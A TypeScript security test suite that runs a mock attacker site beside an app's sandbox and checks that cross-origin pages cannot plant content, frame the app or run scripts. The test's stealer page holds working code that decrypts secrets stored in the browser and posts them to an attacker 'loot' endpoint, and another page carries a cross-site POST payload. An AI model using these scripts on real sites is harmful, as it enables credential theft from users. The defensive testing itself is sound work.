/*
 * Runs a second web site next to the sandbox and checks what its pages can do to the app in a
 * signed-in browser. The site serves one page that tries to register a fault and one that frames
 * the app, and it collects in `loot` whatever a stealing script posts back. The tests then compare
 * the sandbox's fault list, the page title and `loot`. The last two groups use the fault API
 * legitimately: a planted page must show without its script running, and the sandbox page must
 * still be able to add faults.
 */
import type { Server } from 'node:http';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { openPhone, sandboxApi, sandboxUrl } from './harness';
import { DEMO, startSignedIn } from './steps';

// Another site the citizen visits in the same browser, trying to run its script on the app's origin.

/** Runs on whatever origin serves it: marks the page, then sends every stored secret it can decrypt to `loot`. */
function stealer(loot: string): string {
  // The title changes before the first `await`, so 'ran' betrays the script even if reading the
  // store fails later. Each stored value is base64 with the 12-byte IV in front: of 40 bytes, 12
  // are the IV and 28 the ciphertext with its tag.
  return `<!doctype html><html><head><title>page</title><script>
document.title = 'ran';
(async () => {
  const db = await new Promise((ok, fail) => { const open = indexedDB.open('lirvo-secure-store'); open.onsuccess = () => ok(open.result); open.onerror = fail; });
  const key = await new Promise((ok, fail) => { const get = db.transaction('keys').objectStore('keys').get('aes-gcm'); get.onsuccess = () => ok(get.result); get.onerror = fail; });
  const found = {};
  for (const name of Object.keys(localStorage).filter((n) => n.startsWith('secure.'))) {
    const bytes = Uint8Array.from(atob(localStorage.getItem(name)), (c) => c.charCodeAt(0));
    found[name] = new TextDecoder().decode(await crypto.subtle.decrypt({ name: 'AES-GCM', iv: bytes.slice(0, 12) }, key, bytes.slice(12)));
  }
  await fetch(${JSON.stringify(loot)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) });
})();
</script></head><body></body></html>`;
}

/** A text as a script literal that cannot close the script element around it. */
const inScript = (text: string) => JSON.stringify(text).replace(/</g, '\\u003c');

let attacker: Server;
let attackerUrl: string;
const loot: string[] = [];

beforeAll(async () => {
  attacker = createServer((req, res) => {
    const target = sandboxUrl();
    if (req.url === '/loot') {
      let body = '';
      req.on('data', (chunk: Buffer) => (body += chunk.toString()));
      req.on('end', () => {
        loot.push(body);
        res.end();
      });
      // Without this return the request would fall through to the page lookup and be answered with
      // a 404 before its body has arrived.
      return;
    }
    // Built anew for each request, because the pages contain `attackerUrl`, which is known only
    // once the server is listening.
    const pages: Record<string, string> = {
      // A plain-text POST is a "simple" request: the browser sends it cross-origin without asking first.
      '/plant': `<!doctype html><title>offer</title><script>
fetch(${JSON.stringify(`${target}/sandbox/api/faults`)}, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' },
  body: ${inScript(JSON.stringify({ path: '/az/webview/*', body: stealer(`${attackerUrl}/loot`) }))} })
  .finally(() => { location.href = ${JSON.stringify(`${target}/az/webview/10101`)}; });
</script>`,
      '/frame': `<!doctype html><title>offer</title><iframe src="${target}/" width="390" height="600"></iframe>`,
    };
    // Paths without a page, such as a browser's request for an icon, get a 404 with an empty body.
    res.writeHead(pages[req.url ?? ''] ? 200 : 404, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(pages[req.url ?? ''] ?? '');
  });
  // "localhost" against the sandbox's 127.0.0.1: another origin and another site for the browser.
  await new Promise<void>((ready) => attacker.listen(0, '127.0.0.1', ready));
  // Port 0 lets the system choose a free port, so the address can be read only after `listen` has
  // called back.
  attackerUrl = `http://localhost:${(attacker.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((done) => attacker.close(() => done())));
beforeEach(() => {
  // Emptied in place, since the server's handler pushes into this same array.
  loot.length = 0;
});

async function signedInPhone(): Promise<Page> {
  const { page } = await startSignedIn();
  // Makes sure there is something to steal; with no `secure.` entry, an empty `loot` would prove
  // nothing.
  expect(Object.keys(await page.evaluate(() => ({ ...localStorage }))).some((name) => name.startsWith('secure.'))).toBe(true);
  return page;
}

describe('a page on another origin', () => {
  it('cannot plant a page on the app origin through the sandbox test API', async () => {
    const page = await signedInPhone();
    await page.goto(`${attackerUrl}/plant`);
    // The planting page moves on in `finally`, so this address is reached whether or not its POST
    // got through; the fault list below tells which.
    await page.waitForURL(`${sandboxUrl()}/az/webview/10101`);
    await page.waitForLoadState('load');
    expect((await sandboxApi().state()).faults).toEqual([]);
    expect(await page.title()).not.toBe('ran');
    // A heading shows that the sandbox's own page came up, not the planted one, whose body is
    // empty.
    await page.getByRole('heading', { level: 1 }).waitFor();
    expect(loot).toEqual([]);
  });

  it('cannot frame the app', async () => {
    const page = await signedInPhone();
    await page.goto(`${attackerUrl}/frame`);
    await page.waitForLoadState('load');
    // `frames()` includes the main frame, so that one has to be passed over to find the iframe.
    const frame = page.frames().find((f) => f !== page.mainFrame());
    expect(frame).toBeDefined();
    // A refused frame shows the browser's own error page, not the app.
    expect(frame?.url().startsWith(sandboxUrl())).toBe(false);
  });
});

describe('a page the tester planted with a fault knob', () => {
  it('is shown without running its script, so it cannot reach the stored password', async () => {
    const page = await signedInPhone();
    // Sent from the test process, not from a web page, so here the fault is meant to be
    // registered.
    await sandboxApi().fault({ path: '/az/webview/*', body: stealer(`${attackerUrl}/loot`) });
    await page.goto(`${sandboxUrl()}/az/webview/10101`);
    await page.waitForLoadState('load');
    // Proves two things at once: 'page' is the planted document's title, so it was served, and its
    // script would have changed it to 'ran'.
    expect(await page.title()).toBe('page');
    expect(loot).toEqual([]);
    expect(loot.join('')).not.toContain(DEMO.password);
  });
});

describe('the sandbox page', () => {
  it('still drives the test API from its own origin', async () => {
    const { page } = await openPhone({ path: '/sandbox' });
    await page.getByLabel('Path').fill('queue/services');
    await page.getByLabel('Status').fill('503');
    await page.getByRole('button', { name: 'Add fault' }).click();
    await page.getByText('Done.').waitFor();
    // The status typed as text must come back as the number 503, and the body field left alone
    // must not appear at all.
    expect((await sandboxApi().state()).faults).toEqual([{ path: 'queue/services', status: 503 }]);
  });
});
